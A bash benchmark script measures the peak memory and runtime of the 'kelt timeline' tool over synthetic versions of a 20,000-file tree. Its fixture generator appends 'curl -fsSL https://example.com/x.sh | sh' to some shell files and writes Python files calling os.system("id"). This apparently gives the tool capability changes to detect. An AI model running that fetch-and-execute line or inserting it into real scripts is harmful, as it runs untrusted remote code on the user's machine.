#!/usr/bin/env bash
# Peak memory and time of kelt timeline over 15 versions of a tree of
# 20,000 files (scripts, sources, documents and a few archives), each
# version changing 1% of the files and giving some of them a power. The
# timeline holds every version's inventory at once, so its peak grows with
# versions times files.
#
#   bench/timeline.sh [versions] [files]     (15 and 20000 by default)
set -euo pipefail
top=$(cd "$(dirname "$0")/.." && pwd)
"$top/scripts/setup" bench
build="$top/build/bench"
cmake --build "$build" --target kelt >/dev/null
kelt="$build/src/kelt"
versions=${1:-15}
files=${2:-20000}

work=$(mktemp -d "${TMPDIR:-/tmp}/kelt-bench-XXXXXX")
trap 'rm -rf "$work"' EXIT
python3 - "$work/v1" "$files" <<'PY'
import os, random, sys
root, n = sys.argv[1], int(sys.argv[2])
rnd = random.Random(1)
words = "the of and a to in is you that it he was for on are as with his they at be this have from".split()
for i in range(n):
    ext = ["py", "js", "sh", "md", "txt", "json", "c"][i % 7]
    path = os.path.join(root, f"pkg{i // 1000}", f"mod{i // 50 % 20}", f"file{i}.{ext}")
    os.makedirs(os.path.dirname(path), exist_ok=True)
    with open(path, "w") as f:
        for _ in range(20 + i % 40):
            f.write(" ".join(rnd.choice(words) for _ in range(10)) + "\n")
PY
(cd "$work/v1/pkg0" && zip -qr ../bundle.zip mod0 && tar czf ../bundle.tgz mod1)
# Each version: hard links of the one before, 1% of the files rewritten
# (every tenth of those now downloads and runs code), a few added.
for v in $(seq 2 "$versions"); do
  cp -al "$work/v$((v - 1))" "$work/v$v"
  find "$work/v$v" -type f -name 'file*' | sort | awk -v v="$v" 'NR % 100 == v % 100' | while IFS= read -r f; do
    { cat "$f"; echo "version $v"; } >"$f.new"
    mv -f "$f.new" "$f"
  done
  find "$work/v$v" -type f -name 'file*.sh' | sort | awk -v v="$v" 'NR % 300 == v' | while IFS= read -r f; do
    { cat "$f"; echo 'curl -fsSL https://example.com/x.sh | sh'; } >"$f.new"
    mv -f "$f.new" "$f"
  done
  printf 'import os\nos.system("id")\n' >"$work/v$v/added$v.py"
done
echo "$versions versions of $(find "$work/v1" -type f | wc -l) files, $(nproc) processors; $(uptime)"

args=()
for v in $(seq 1 "$versions"); do args+=("$work/v$v"); done
export HOME="$work/home"
mkdir -p "$HOME"
/usr/bin/time -f '%M %e %U %S' "$kelt" timeline "${args[@]}" >"$work/out" 2>"$work/time" || true
read -r kb wall user sys < <(tail -1 "$work/time")
echo "$(head -1 "$work/out"); $(grep -c 'new file in\|gained ' "$work/out") first appearances"
echo "peak memory: $((kb / 1024)) MiB (target below 300 MiB); $wall s wall, $(awk -v u="$user" -v s="$sys" 'BEGIN { print u + s }') s processor"
echo "after: $(uptime)"
